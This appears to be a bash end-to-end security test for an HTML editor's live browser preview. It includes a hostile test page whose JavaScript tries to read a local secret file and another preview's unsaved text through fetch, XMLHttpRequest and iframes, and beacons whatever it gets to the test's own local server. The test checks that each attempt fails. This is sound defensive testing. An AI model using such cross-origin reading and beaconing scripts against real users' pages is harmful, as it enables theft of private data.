#!/usr/bin/env bash
# SPDX-License-Identifier: GPL-3.0-or-later
# Live preview in a real browser, attacked as a hostile page and as another user would. The real
# program opens a victim page (text typed, not saved) and previews it; a second start hands it a
# hostile page, previewed too. The desktop's opener (a recorder first on PATH) gets file://
# pages; one headless Chromium follows both. The hostile page's scripts try to read a file of its
# own folder (fetch, XMLHttpRequest, a frame) and the other preview's page, and report what they
# got to a small server of this test; its picture, style sheet, script and frame must load, and
# it must follow typing after it called history.pushState. The victim page sets
# <base href="http://other-host.invalid/"> and must still show and follow. Meanwhile another user
# reads every process's command line and finds nothing that opens a preview. A page whose own
# Content-Security-Policy lets no script in still follows typing, and a frame set's menu opens
# its links in the frame beside it.
# Usage: e2e_livepreview.sh PROGRAM
set -uo pipefail
E2E_PROGRAM=$1
. "$(dirname "$0")/lib.sh"

browser=$(command -v chromium) || fail "chromium is not installed (scripts/setup installs it)"
e2e_start_display

mkdir -p "$e2e_work/bin" "$e2e_work/site/img" "$e2e_work/site2"
record="$e2e_work/opened.txt"
printf '#!/bin/sh\nprintf "%%s\\n" "$@" >> "%s"\n' "$record" >"$e2e_work/bin/xdg-open"
chmod +x "$e2e_work/bin/xdg-open"
export PATH="$e2e_work/bin:$PATH"
unset BROWSER DEFAULT_BROWSER

# The test's own server: the pages report to it (/r?key=value, one line each in $reports), and
# it tells the hostile page the victim's host once the victim has shown (/victim-host).
reports="$e2e_work/reports.txt"
: >"$reports"
cat >"$e2e_work/reports.py" <<'PY'
import http.server, os, sys, urllib.parse
reports, hostfile = sys.argv[1], sys.argv[2]
class Handler(http.server.BaseHTTPRequestHandler):
    def do_GET(self):
        url = urllib.parse.urlsplit(self.path)
        body = b""
        if url.path == "/r":
            with open(reports, "a") as out:
                for key, value in urllib.parse.parse_qsl(url.query, keep_blank_values=True):
                    out.write("%s=%s\n" % (key, value.replace("\n", " ")))
        elif url.path == "/victim-host" and os.path.exists(hostfile):
            body = open(hostfile, "rb").read().strip()
        self.send_response(200)
        self.send_header("Access-Control-Allow-Origin", "*")
        self.send_header("Content-Length", str(len(body)))
        self.end_headers()
        self.wfile.write(body)
    def log_message(self, *args):
        pass
server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
print(server.server_address[1], flush=True)
server.serve_forever()
PY
python3 "$e2e_work/reports.py" "$reports" "$e2e_work/victim-host" >"$e2e_work/reports.port" &
reports_pid=$!
trap 'kill $reports_pid 2>/dev/null; [ -n "${browser_pid:-}" ] && kill $browser_pid 2>/dev/null; e2e_cleanup' EXIT
has_port() { [ -s "$e2e_work/reports.port" ]; }
e2e_until has_port || fail "the report server did not start"
rport=$(head -n 1 "$e2e_work/reports.port")

convert -size 6x4 xc:red "$e2e_work/site/img/dot.png" || fail "no picture"
printf 'SECRET-BYTES\n' >"$e2e_work/site/secret.txt"
printf '#t { color: rgb(255, 0, 0) }\n' >"$e2e_work/site/style.css"
printf 'window.siteJs = 1;\n' >"$e2e_work/site/site.js"
printf '<html><body><script>parent.postMessage("frame-ok", "*");</script></body></html>\n' \
    >"$e2e_work/site/frame.htm"
sed "s/RPORT/$rport/g" >"$e2e_work/site/page.htm" <<'HTML'
<!DOCTYPE html>
<html><head><meta charset="UTF-8"><title>HOSTILE</title>
<link rel="stylesheet" href="style.css"><script src="site.js"></script>
<script>
var R = "http://127.0.0.1:RPORT/";
function r(k, v) { new Image().src = R + "r?" + k + "=" + encodeURIComponent(String(v).slice(0, 300)); }
function read(k, url, opts) {
  fetch(url, opts).then(function (x) { return x.ok ? x.text() : Promise.reject(); })
    .then(function (t) { r(k, "READ:" + t); }, function () { r(k, "nothing"); });
}
function readByXhr(k, url) {
  var x = new XMLHttpRequest();
  x.onload = function () { r(k, x.status == 200 ? "READ:" + x.responseText : "nothing"); };
  x.onerror = function () { r(k, "nothing"); };
  x.open("GET", url); x.withCredentials = true; x.send();
}
function readByFrame(k, url) {
  var f = document.createElement("iframe");
  f.onload = function () {
    try { r(k, "READ:" + f.contentDocument.body.textContent); } catch (e) { r(k, "nothing"); }
  };
  f.src = url; document.documentElement.appendChild(f);
}
addEventListener("message", function (e) { if (e.data == "frame-ok") r("frame", "ok"); });
addEventListener("load", function () {
  var t = document.getElementById("t");
  r("load", document.body.innerText + "|img=" + document.getElementById("i").naturalWidth +
    "|css=" + getComputedStyle(t).color + "|js=" + (window.siteJs || 0));
  read("fetch", "secret.txt");
  readByXhr("xhr", "secret.txt");
  readByFrame("iframe", "secret.txt");
  history.pushState({}, "", "/pushed/state");
  (function victim() {
    fetch(R + "victim-host").then(function (x) { return x.text(); }).then(function (host) {
      if (!host) { setTimeout(victim, 100); return; }
      read("victim-fetch", "http://" + host + "/victim.htm", { credentials: "include" });
      readByXhr("victim-xhr", "http://" + host + "/victim.htm");
      readByFrame("victim-iframe", "http://" + host + "/victim.htm");
      read("victim-shell", "http://" + host + "/.quillmere/preview", { credentials: "include" });
    });
  })();
});
</script></head>
<body><p id="t">HOSTILE-TEXT</p><img id="i" src="img/dot.png"><iframe src="frame.htm"></iframe>
HTML
victim="$e2e_work/site2/victim.htm"
sed "s/RPORT/$rport/g" >"$victim" <<'HTML'
<html><head><base href="http://other-host.invalid/"><title>VICTIM</title></head><body>
<script>addEventListener("load", function () { new Image().src = "http://127.0.0.1:RPORT/r?victim=" + encodeURIComponent(document.body.innerText); });</script>
HTML
cp "$e2e_work/site/page.htm" "$e2e_work/page.original"

# The victim: typed text that was never saved, previewed.
e2e_start_program "$victim"
e2e_wait_main
e2e_focus "$main"
e2e_key ctrl+End
e2e_type "VICTIM-UNSAVED"
e2e_menu alt+v p
lines() { [ -f "$record" ] && [ "$(wc -l <"$record")" -ge "$1" ]; }
e2e_until lines 1 || fail "live preview did not reach xdg-open"
# The hostile page, handed over by a second start (which ends once the first has opened it),
# previewed.
"$E2E_PROGRAM" "$e2e_work/site/page.htm" >>"$e2e_work/app.out" 2>>"$e2e_work/app.err" ||
    fail "the second start failed"
e2e_focus "$main"
e2e_menu alt+v p
e2e_until lines 2 || fail "the second live preview did not reach xdg-open"

for url in $(cat "$record"); do
    [[ "$url" =~ ^file:///.+\.html$ ]] || fail "xdg-open got '$url'"
    page=${url#file://}
    [ "$(stat -c %a "$page")" = 600 ] || fail "$page is not 0600"
    [ "$(stat -c %a "$(dirname "$page")")" = 700 ] || fail "the folder of $page is not 0700"
done
victim_page=$(sed -n 1p "$record")
hostile_page=$(sed -n 2p "$record")
login_of() { grep -o 'url=http://[^"]*' "${1#file://}" | head -n 1 | cut -c5-; }
victim_login=$(login_of "$victim_page")
hostile_login=$(login_of "$hostile_page")
[[ "$victim_login" =~ ^http://([a-z0-9]+\.localhost:[0-9]+)/\.quillmere/login\?k=([0-9a-f]+)$ ]] ||
    fail "the victim's page leads to '$victim_login'"
victim_host=${BASH_REMATCH[1]}
victim_key=${BASH_REMATCH[2]}
[[ "$hostile_login" =~ ^http://([a-z0-9]+\.localhost:[0-9]+)/\.quillmere/login\?k=([0-9a-f]+)$ ]] ||
    fail "the hostile page's page leads to '$hostile_login'"
hostile_key=${BASH_REMATCH[2]}
[ "${BASH_REMATCH[1]}" != "$victim_host" ] || fail "both previews share the origin $victim_host"

# One browser for both: a page of the test opens the victim's preview in a new tab, then, once
# the victim has shown, goes on to the hostile one.
cat >"$e2e_work/launch.html" <<HTML
<html><body><script>
window.open("$victim_page");
(function wait() {
  fetch("http://127.0.0.1:$rport/victim-host").then(function (x) { return x.text(); })
    .then(function (h) { if (h) location.href = "$hostile_page"; else setTimeout(wait, 100); },
          function () { setTimeout(wait, 100); });
})();
</script></body></html>
HTML
# Chromium's sandbox needs a user namespace, which root, a chroot and many containers do not
# give; the test is about the program, not the browser's sandbox.
sandbox=()
if [ "$(id -u)" -eq 0 ] || ! unshare --user true 2>/dev/null; then
    sandbox=(--no-sandbox)
fi
"$browser" --headless --disable-gpu --no-first-run --disable-popup-blocking \
    --disable-background-networking --disable-component-update --disable-sync \
    --no-proxy-server "${sandbox[@]}" --user-data-dir="$e2e_work/profile" \
    "file://$e2e_work/launch.html" >"$e2e_work/browser.log" 2>&1 &
browser_pid=$!

report() { grep -m 1 "^$1=" "$reports" | cut -d= -f2-; }
reported() { [ -n "$(report "$1")" ]; }
e2e_until reported victim || fail "the victim's preview never showed: $(cat "$reports")"
v=$(report victim)
[[ "$v" == *VICTIM-UNSAVED* ]] || fail "the victim's preview lacks the typed text: $v"
echo "$victim_host" >"$e2e_work/victim-host"

for key in load frame fetch xhr iframe victim-fetch victim-xhr victim-iframe victim-shell; do
    e2e_until reported "$key" || fail "the hostile page never reported $key: $(cat "$reports")"
done
load=$(report load)
[[ "$load" == *HOSTILE-TEXT* ]] || fail "the hostile page did not show: $load"
[[ "$load" == *"img=6"* ]] || fail "its picture did not load: $load"
[[ "$load" == *"css=rgb(255, 0, 0)"* ]] || fail "its style sheet did not apply: $load"
[[ "$load" == *"js=1"* ]] || fail "its script did not run: $load"
for key in fetch xhr iframe victim-fetch victim-xhr victim-iframe victim-shell; do
    [ "$(report "$key")" = nothing ] || fail "the hostile page read by $key: $(report "$key")"
done
grep -q 'SECRET-BYTES\|VICTIM-UNSAVED' <(grep -v '^victim=' "$reports") &&
    fail "a secret reached the hostile page: $(cat "$reports")"
cmp -s "$e2e_work/site/page.htm" "$e2e_work/page.original" || fail "the preview changed the file"

# Another user reads every command line while the browser runs: nothing opens a preview.
if [ "$(id -u)" -eq 0 ] && command -v runuser >/dev/null; then
    runuser -u nobody -- sh -c 'for f in /proc/[0-9]*/cmdline; do tr "\0" " " <"$f"; echo; done' \
        >"$e2e_work/cmdlines.txt" 2>/dev/null
    grep -q chromium "$e2e_work/cmdlines.txt" || fail "another user sees no browser at all"
    if grep -e "$victim_key" -e "$hostile_key" -e 'login?k=' "$e2e_work/cmdlines.txt"; then
        fail "a command line holds what opens a preview"
    fi
fi

# It follows typing, though its script moved its address with history.pushState.
e2e_focus "$main"
e2e_key ctrl+End
e2e_type "LIVE-TWO"
followed() { grep -q '^load=.*LIVE-TWO' "$reports"; }
e2e_until followed || fail "the hostile page did not follow the typing: $(grep '^load=' "$reports")"
# A page whose own policy lets nothing in (no script, no connection, no picture) still shows
# and follows typing. Its first line, a picture of the test's server that comes before the policy,
# names what the page says: typing at that line's end goes into the address (the line end
# there is no part of it).
csp_page="$e2e_work/site2/csp.htm"
sed "s/RPORT/$rport/g" >"$csp_page" <<'HTML'
<img alt="" src="http://127.0.0.1:RPORT/r?csp=ONE
">
<meta http-equiv="Content-Security-Policy" content="default-src 'none'">
<title>CSP</title><p>The page's own text.
HTML
"$E2E_PROGRAM" "$csp_page" >>"$e2e_work/app.out" 2>>"$e2e_work/app.err" ||
    fail "the start that hands over the page with a policy failed"
e2e_focus "$main"
e2e_menu alt+v p
e2e_until lines 3 || fail "the third live preview did not reach xdg-open"
"$browser" --headless --disable-gpu --no-first-run --disable-background-networking \
    --disable-component-update --disable-sync --no-proxy-server "${sandbox[@]}" \
    --user-data-dir="$e2e_work/profile-csp" "$(sed -n 3p "$record")" >"$e2e_work/browser-csp.log" 2>&1 &
csp_browser=$!
trap 'kill $reports_pid $csp_browser 2>/dev/null; [ -n "${browser_pid:-}" ] && kill $browser_pid 2>/dev/null; e2e_cleanup' EXIT
csp_shown() { grep -q '^csp=ONE$' "$reports"; }
e2e_until csp_shown || fail "the page with a policy of its own never showed: $(grep '^csp' "$reports")"
e2e_focus "$main"
e2e_key ctrl+Home End
e2e_type "TWO"
csp_followed() { grep -q '^csp=ONETWO$' "$reports"; }
e2e_until csp_followed || fail "the page with a policy of its own did not follow typing: $(grep '^csp' "$reports")"
# A frame set: the menu frame's link opens in the frame beside it, and the menu's picture loads
# (what a frame set's pages do when the browser opens its file).
mkdir -p "$e2e_work/site3/img"
cp "$e2e_work/site/img/dot.png" "$e2e_work/site3/img/dot.png"
printf '<HTML><FRAMESET Cols=20%%,80%%><FRAME src="sub.htm" Name="sub"><FRAME src="main.htm" Name="main"></FRAMESET></HTML>\n' \
    >"$e2e_work/site3/index.htm"
sed "s/RPORT/$rport/g" >"$e2e_work/site3/sub.htm" <<'HTML'
<html><body><a id="a" href="next.htm" target="main">next</a>
<img src="img/dot.png" onload="new Image().src = 'http://127.0.0.1:RPORT/r?frames-img=' + this.naturalWidth; document.getElementById('a').click();">
HTML
printf '<html><body>MAIN</body></html>\n' >"$e2e_work/site3/main.htm"
sed "s/RPORT/$rport/g" >"$e2e_work/site3/next.htm" <<'HTML'
<html><body><script>new Image().src = "http://127.0.0.1:RPORT/r?frames-next=" + (parent.frames.main === window);</script>
HTML
"$E2E_PROGRAM" "$e2e_work/site3/index.htm" >>"$e2e_work/app.out" 2>>"$e2e_work/app.err" ||
    fail "the start that hands over the frame set failed"
e2e_focus "$main"
e2e_menu alt+v p
e2e_until lines 4 || fail "the frame set's live preview did not reach xdg-open"
"$browser" --headless --disable-gpu --no-first-run --disable-background-networking \
    --disable-component-update --disable-sync --no-proxy-server "${sandbox[@]}" \
    --user-data-dir="$e2e_work/profile-frames" "$(sed -n 4p "$record")" >"$e2e_work/browser-frames.log" 2>&1 &
frames_browser=$!
trap 'kill $reports_pid $csp_browser $frames_browser 2>/dev/null; [ -n "${browser_pid:-}" ] && kill $browser_pid 2>/dev/null; e2e_cleanup' EXIT
for key in frames-img frames-next; do
    e2e_until reported "$key" || fail "the frame set never reported $key: $(grep '^frames' "$reports")"
done
[ "$(report frames-img)" = 6 ] || fail "the menu frame's picture did not load: $(report frames-img)"
[ "$(report frames-next)" = true ] || fail "the link did not open in the main frame: $(report frames-next)"
echo "e2e: four previews; the hostile one read nothing; all follow typing, a page's own policy too; a frame set's link opens beside it"
